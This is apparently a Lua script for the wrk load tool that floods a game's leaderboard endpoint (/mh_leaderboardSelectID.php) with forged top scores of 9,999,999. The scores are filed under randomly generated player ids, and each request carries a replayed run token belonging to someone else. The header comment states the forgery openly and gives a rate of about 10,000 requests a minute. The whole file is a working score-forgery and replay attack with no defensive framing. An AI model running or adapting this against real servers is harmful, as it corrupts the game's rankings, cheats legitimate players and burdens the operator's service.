-- wrk: leaderboard queries that claim 9,999,999 for random generated players (ids 10^13 .. 10^13 + N - 1),
-- each carrying the replay REPLAY (base64url) of a run that is not theirs. DELAY_MS, when set, spaces each
-- connection's queries that far apart (200 connections 1200 ms apart: about 10,000 a minute).
local players = tonumber(os.getenv("PLAYERS") or "1000000")
local replay = os.getenv("REPLAY") or ""
local pause = tonumber(os.getenv("DELAY_MS") or "0")
math.randomseed(os.time() + tonumber(tostring({}):sub(8), 16))
request = function()
  local id = 10000000000000 + math.random(0, players - 1)
  return wrk.format("POST", "/mh_leaderboardSelectID.php",
    {["Content-Type"] = "application/x-www-form-urlencoded", ["X-Mirrorhop-Replay"] = replay},
    "id=" .. id .. "&type=1&world=1&score=9999999")
end
if pause > 0 then
  delay = function()
    return pause
  end
end
